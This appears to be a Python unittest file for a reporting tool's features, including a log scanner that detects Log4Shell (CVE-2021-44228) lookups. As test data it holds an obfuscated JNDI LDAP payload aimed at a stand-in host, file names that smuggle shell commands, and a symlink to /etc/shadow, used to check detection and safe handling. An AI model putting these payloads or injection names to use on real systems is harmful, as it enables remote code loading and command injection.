"""tvnrpt from the install tree: the Files listing of a folder, installed products,
debug-log switching, and the log-injection detector over a /var/log of our own
(a tmpfs mounted in the sandbox's private mount namespace)."""

import gzip
import os
import re
import shutil
import subprocess
import sys
import unittest

sys.path.insert(0, os.path.dirname(__file__))
import q8test  # noqa: E402

BANNER = re.compile(r"^tvnrpt [^\n]*\n\n")
NET = "/opt/q8net"
# A log line that hides its JNDI lookup behind ${lower:...}.
ATTACK = "GET /?q=${${lower:j}ndi:${lower:l}dap://198.51.100.7/a} HTTP/1.1\n"


def strip_banner(out):
    m = BANNER.match(out)
    return out[m.end():] if m else out


class TvnrptProducts(unittest.TestCase):
    @classmethod
    def setUpClass(cls):
        q8test.require_sandbox()
        cls.prefix = q8test.install_tree()
        cls.exe = os.path.join(cls.prefix, "bin", "tvnrpt")

    def run_tvnrpt(self, *args):
        r = subprocess.run([self.exe, *args], capture_output=True, text=True, timeout=120, cwd="/tmp")
        return r.returncode, r.stdout

    # ---- Files ----

    def test_files_lists_a_folder(self):
        folder = "/tmp/files fixture"
        shutil.rmtree(folder, ignore_errors=True)
        q8test.write_file(f"{folder}/plain.txt", "12345", 0o640)
        q8test.write_file(f"{folder}/tool", "#!/bin/sh\n", 0o4755)
        os.makedirs(f"{folder}/sub/deeper")
        os.symlink("plain.txt", f"{folder}/link")
        rc, out = self.run_tvnrpt("-print", "files", "-ca", f"path={folder}", "-csv")
        self.assertEqual(0, rc, out)
        lines = out.splitlines()
        self.assertEqual("Name,Size,Date modified,Permissions", lines[0])
        rows = {l.split(",")[0]: l.split(",") for l in lines[1:]}
        self.assertEqual({"plain.txt", "tool", "link"}, set(rows), "folders are not rows")
        self.assertEqual(("5", "-rw-r-----"), (rows["plain.txt"][1], rows["plain.txt"][3]))
        self.assertEqual(("10", "-rwsr-xr-x"), (rows["tool"][1], rows["tool"][3]))
        self.assertEqual("lrwxrwxrwx", rows["link"][3])
        # Without -csv the folder's own permissions come first.
        rc, out = self.run_tvnrpt("-print", "files", "-ca", f"path={folder}")
        self.assertEqual(0, rc, out)
        self.assertTrue(out.startswith("Permissions: drwxr-xr-x\n"), out)

    def test_files_refuses_a_huge_folder_and_bad_paths(self):
        folder = "/tmp/many"
        os.makedirs(folder, exist_ok=True)
        for i in range(5001):
            open(os.path.join(folder, f"f{i:05}"), "w").close()
        rc, out = self.run_tvnrpt("-print", "files", "-ca", f"path={folder}", "-csv")
        self.assertEqual(0, rc, out)
        lines = out.splitlines()
        self.assertEqual('"Err=826,Too many files"', lines[0])
        self.assertEqual(5000, len([l for l in lines if l.startswith("f0")]), "5000 rows kept before the stop")
        rc, out = self.run_tvnrpt("-print", "files", "-csv")
        self.assertEqual(0, rc, out)
        self.assertTrue(out.startswith("Err=820\n"), out)
        rc, out = self.run_tvnrpt("-print", "files", "-ca", "path=/tmp/does-not-exist", "-csv")
        self.assertTrue(out.startswith('"Err=67.0x2,/tmp/does-not-exist"'), out)

    # ---- products and debug logs ----

    def write_net_fixture(self, level):
        """A second product (short name q8net) whose log-level tool records its calls."""
        q8test.write_file("/etc/q8net.install.conf", f"InstallPath={NET}\n")
        q8test.write_file(f"{NET}/conf/q8netd.conf", f"Version = 3.2.1\nLogLevel={level}\n")
        q8test.write_file(f"{NET}/tools/q8netreport",
                          "#!/bin/sh\n"
                          f"echo \"$*\" >> {NET}/calls\n"
                          f"printf 'Version = 3.2.1\\nLogLevel=%s\\n' \"$3\" > {NET}/conf/q8netd.conf\n",
                          0o755)
        if os.path.exists(f"{NET}/calls"):
            os.unlink(f"{NET}/calls")

    def calls(self):
        try:
            with open(f"{NET}/calls") as f:
                return f.read().splitlines()
        except FileNotFoundError:
            return []

    def test_products_lists_the_install(self):
        conf = os.path.join(self.prefix, "conf", "q8mdd.conf")
        with open(conf) as f:
            saved = f.read()
        try:
            text = re.sub(r"(?m)^ProductName=.*$", "ProductName=Q8ONDREL", saved)
            text = re.sub(r"(?m)^Version=.*$", "Version=8.1.18.1", text)
            q8test.write_file(conf, text)
            self.write_net_fixture(5)
            rc, out = self.run_tvnrpt("-print", "products", "-csv")
            self.assertEqual(0, rc, out)
            self.assertEqual(["Name,Version,Location",
                              f"Talvenor Q8 Net Server,3.2.1,{NET}",
                              f"Talvenor Q8 Ondrel,8.1.18.1,{self.prefix}"], out.splitlines())
        finally:
            q8test.write_file(conf, saved)
            os.unlink("/etc/q8net.install.conf")

    def test_debuglog(self):
        self.write_net_fixture(5)
        engine_lib = os.path.join(self.prefix, "libkvncore.so")
        q8test.write_file(engine_lib, "")
        debug_file = os.path.join(self.prefix, "kvnedbg.cfg")
        try:
            for args, text, status in (
                    (["-debuglog", "nosuch"], "Task failed (Err=50a,nosuch)\n", 5),
                    # This system's own product has no switchable debug log.
                    (["-debuglog", "q8md"], "Task failed (Err=a01,9)\n", 10)):
                rc, out = self.run_tvnrpt(*args)
                self.assertEqual((status, text), (rc, strip_banner(out)), args)

            rc, out = self.run_tvnrpt("-debuglog", "Q8NET")
            self.assertEqual((0, "Enabled debug log: Q8NET\n"), (rc, strip_banner(out)))
            self.assertEqual(["set loglevel 8"], self.calls())
            rc, out = self.run_tvnrpt("-dl", "q8net")
            self.assertEqual(0, rc, out)
            self.assertEqual(["set loglevel 8"], self.calls(), "already on: the tool is not run again")

            rc, out = self.run_tvnrpt("-debuglog", "kvn")
            self.assertEqual((0, "Enabled debug log: kvn\n"), (rc, strip_banner(out)))
            with open(debug_file) as f:
                self.assertEqual('{\n\t"LogFile": "%s/",\n\t"LogFlag": 8448,\n\t"LogLevel": 15,\n\t"LogWork": 1\n}'
                                 % self.prefix, f.read())

            # Without words: every product and the engine; q8md is skipped silently.
            rc, out = self.run_tvnrpt("-debuglog!")
            self.assertEqual((0, "Disabled debug log\n"), (rc, strip_banner(out)))
            self.assertEqual(["set loglevel 8", "set loglevel 5"], self.calls())
            self.assertFalse(os.path.exists(debug_file))
        finally:
            os.unlink(engine_lib)
            os.unlink("/etc/q8net.install.conf")


class TvnrptDetect(unittest.TestCase):
    """Each test gets an empty /var/log (a tmpfs in the sandbox's mount namespace)."""

    @classmethod
    def setUpClass(cls):
        q8test.require_sandbox()
        cls.prefix = q8test.install_tree()
        cls.exe = os.path.join(cls.prefix, "bin", "tvnrpt")

    def setUp(self):
        subprocess.run(["mount", "-t", "tmpfs", "-o", "mode=0755", "tmpfs", "/var/log"], check=True)

    def tearDown(self):
        subprocess.run(["umount", "/var/log"], check=True)

    def detect(self, *args):
        r = subprocess.run([self.exe, "-detect", *args], capture_output=True, text=True, timeout=120, cwd="/tmp")
        return r.returncode, strip_banner(r.stdout)

    def test_empty_logs(self):
        self.assertEqual((0, "Nothing detected\n"), self.detect())
        self.assertEqual((0, "Not detected\n"), self.detect("CVE-2021-44228"))

    def test_plain_log_with_lookup(self):
        q8test.write_file("/var/log/nginx/access.log", "GET / HTTP/1.1\n" + ATTACK)
        self.assertEqual((65, "CVE-2021-44228\n"), self.detect())
        self.assertEqual((65, "Detected\n"), self.detect("cve-2021-44228"))
        self.assertEqual((10, "Task failed (Err=a60,CVE-2017-5638)\n"), self.detect("CVE-2017-5638"))

    def test_compressed_and_binary_logs(self):
        with gzip.open("/var/log/syslog.2.gz", "wt") as f:
            f.write("quiet\n" + ATTACK)
        self.assertEqual((65, "CVE-2021-44228\n"), self.detect())
        os.unlink("/var/log/syslog.2.gz")
        # A binary file is passed over, and so is a plain file merely named .gz.
        q8test.write_file("/var/log/wtmp", b"\0\1\2" + ATTACK.encode())
        q8test.write_file("/var/log/old.gz", "${jndi:rmi://x/y}\n")
        self.assertEqual((65, "CVE-2021-44228\n"), self.detect(), "the plain search reads old.gz as text")
        os.unlink("/var/log/old.gz")
        self.assertEqual((0, "Nothing detected\n"), self.detect())
        # Lookups without a scheme from the list, split over lines, or hidden behind an
        # upper-case ${LOWER: (the obfuscation is undone as written only), are not found.
        q8test.write_file("/var/log/app.log", "jndi:ftp://x\njndi:\nldap:\n" + ATTACK.replace("lower", "LOWER"))
        self.assertEqual((0, "Nothing detected\n"), self.detect())

    def test_file_names_are_never_run(self):
        marker = "/tmp/pwned"
        if os.path.exists(marker):
            os.unlink(marker)
        for name in ("$(touch /tmp/pwned).log", "`touch /tmp/pwned`", "a;touch /tmp/pwned", "x\ntouch /tmp/pwned"):
            q8test.write_file(os.path.join("/var/log", name), "plain line\n")
            q8test.write_file(os.path.join("/var/log", name + ".gz"), gzip.compress(b"plain line\n"))
        os.symlink("/etc/shadow", "/var/log/shadow-link")
        self.assertEqual((0, "Nothing detected\n"), self.detect())
        self.assertFalse(os.path.exists(marker))
        # A match inside such a file is still found.
        q8test.write_file("/var/log/$(touch /tmp/pwned).log", ATTACK)
        self.assertEqual((65, "CVE-2021-44228\n"), self.detect())
        self.assertFalse(os.path.exists(marker))


if __name__ == "__main__":
    unittest.main(verbosity=2)
